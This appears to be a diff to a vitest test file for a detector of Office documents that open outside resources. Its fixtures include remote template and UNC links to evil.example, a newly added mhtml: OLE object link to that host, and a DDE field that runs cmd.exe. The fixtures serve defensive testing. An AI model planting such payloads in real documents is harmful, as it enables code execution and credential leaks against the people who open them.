@@ -2,8 +2,8 @@ import { expect, test } from 'vitest';
 import { openedLinks } from './opened-links.ts';
 import { odfWith } from './testing/documents.ts';
 
-const template = (target: string) => ({
-  'word/_rels/settings.xml.rels': `<Relationship Target="${target}" Type="a/&#97;ttachedTemplate"/>`,
+const template = (target: string, type = '&#97;ttachedTemplate') => ({
+  'word/_rels/settings.xml.rels': `<Relationship Target="${target}" Type="a/${type}"/>`,
 });
 const fields = (...pieces: string[]) => ({
   'word/document.xml': `<w:fldChar w:fldCharType="begin"/>${pieces.map((piece) => `<w:instrText>${piece}</w:instrText>`).join('</w:r>')}`,
@@ -12,6 +12,8 @@ const fields = (...pieces: string[]) => ({
 test.each<[string, Record<string, string>, number]>([
   ['a template from the internet', template('https://evil.example/a?b&lt;.dotm'), 1],
   ['one from a server there', template('file:///\\\\evil.example@80\\a.dotm'), 1],
+  ['an object from there', template('mhtml:https://evil.example/a.html!x', 'oleObject'), 1],
+  ['a table within it', template('embeddings/oleObject1.bin', 'oleObject'), 0],
   ['the usual template', template('file:///C:\\Users\\Ada.Hill\\Normal.dotm'), 0],
   ['one of the firm', template('file:///\\\\srv01\\letters\\bill.dotx'), 0],
   ['a field that starts a program', fields(' DDE', 'AUTO cmd.exe "/c calc"'), 1],
